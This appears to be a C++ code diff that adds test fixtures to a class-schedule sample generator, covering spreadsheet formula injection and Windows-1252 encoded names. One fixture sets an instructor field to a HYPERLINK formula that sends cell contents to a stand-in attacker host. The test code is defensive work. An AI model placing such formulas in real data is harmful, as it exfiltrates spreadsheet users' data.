@@ -97,4 +97,26 @@ const std::vector<PlantedCase>& PlantedCases() {
   return plants;
 }
 
+const std::vector<PlantedCase>& SpreadsheetCases() {
+  static const std::vector<PlantedCase> plants = {
+      // What a spreadsheet runs as a formula when a cell holds it as it is.
+      {"formula_instructor",
+       [](SectionPlan& s, RandomSource&) {
+         s.Instructor = "=HYPERLINK(\"http://attacker.invalid/?\"&A1,\"Click\")";
+       }},
+      // A page of a bulletin written on Windows: bytes 0x80-0x9F are its
+      // quotes and dashes, which Latin-1 would read as control characters.
+      {"windows_1252_page",
+       [](SectionPlan& s, RandomSource&) {
+         s.Instructor =
+             "Ren\xe9"
+             "e O\x92"
+             "Brien";
+         s.Time += " \x96 by arrangement";
+         s.TimeCell = s.Time + "<br>" + s.Location;
+       }},
+  };
+  return plants;
+}
+
 }  // namespace zelkor::sample
